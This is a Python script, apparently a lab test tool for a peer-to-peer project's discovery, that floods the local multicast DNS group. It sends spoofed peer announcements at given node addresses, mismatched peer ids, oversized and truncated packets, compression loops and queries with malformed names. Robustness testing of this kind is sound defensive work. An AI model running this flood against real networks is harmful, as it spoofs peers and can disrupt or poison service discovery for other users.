#!/usr/bin/env python3
"""Sends a flood of hostile multicast DNS packets to the group on the
interface holding the address given: announcements of made-up peers (valid
peer ids) at the lab's node addresses, announcements naming another peer id
than their instance, oversized and cut packets, compression loops, names of
every byte. With an IPv6 own address the packets go to ff02::fb on the
interface holding it and the made-up addresses are /ip6/ ones.
Usage: mdns_flood.py <own address> <count> <node address>..."""
import os
import socket
import struct
import sys

B58 = "123456789ABCDEFGHJKLMNPQRSTUVWXYZabcdefghijkmnopqrstuvwxyz"


def peer_id():
    raw = b"\x12\x20" + os.urandom(32)
    n = int.from_bytes(raw, "big")
    out = ""
    while n:
        n, r = divmod(n, 58)
        out = B58[r] + out
    return out


def name(labels):
    return b"".join(bytes([len(l)]) + l for l in labels) + b"\0"


def header(flags, qd, an):
    return struct.pack(">HHHHHH", 0, flags, qd, an, 0, 0)


def txt_record(label, strings):
    data = b"".join(bytes([len(s)]) + s for s in strings)
    owner = name([label, b"_zavu", b"_udp", b"local"])
    return owner + struct.pack(">HHIH", 16, 0x8001, 120, len(data)) + data


def packets(count, nodes, proto):
    every_byte = bytes(range(1, 64))
    for k in range(count):
        pid = peer_id().encode()
        node = proto + nodes[k % len(nodes)].encode()
        kind = k % 5
        if kind == 0:  # a made-up peer at a real node's address
            yield header(0x8400, 0, 1) + txt_record(pid, [b"addr=" + node + b"/tcp/4001/zavu/" + pid])
        elif kind == 1:  # an address naming another peer than its instance
            yield header(0x8400, 0, 1) + txt_record(pid, [b"addr=" + node + b"/tcp/4001/zavu/" + peer_id().encode()])
        elif kind == 2:  # oversized
            yield os.urandom(1400)
        elif kind == 3:  # a compression loop and a cut record
            yield header(0, 1, 1) + b"\x01a\xc0\x0c" + struct.pack(">HH", 1, 1) + b"\xc0"
        else:  # a query whose name holds every byte
            yield header(0, 1, 0) + name([every_byte, every_byte[::-1]]) + struct.pack(">HH", 255, 1)


def main():
    own, count, nodes = sys.argv[1], int(sys.argv[2]), sys.argv[3:]
    if ":" in own:
        ifindex = 0
        for line in open("/proc/net/if_inet6"):
            fields = line.split()
            if bytes.fromhex(fields[0]) == socket.inet_pton(socket.AF_INET6, own):
                ifindex = int(fields[1], 16)
        s = socket.socket(socket.AF_INET6, socket.SOCK_DGRAM)
        s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        s.setsockopt(socket.IPPROTO_IPV6, socket.IPV6_MULTICAST_IF, ifindex)
        s.setsockopt(socket.IPPROTO_IPV6, socket.IPV6_MULTICAST_HOPS, 255)
        s.bind((own, 5353, 0, ifindex))
        group, proto = ("ff02::fb", 5353, 0, ifindex), b"/ip6/"
    else:
        s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_IF, socket.inet_aton(own))
        s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_TTL, 255)
        s.bind((own, 5353))
        group, proto = ("224.0.0.251", 5353), b"/ip4/"
    sent = 0
    for p in packets(count, nodes, proto):
        s.sendto(p, group)
        sent += 1
    print(sent)


if __name__ == "__main__":
    main()
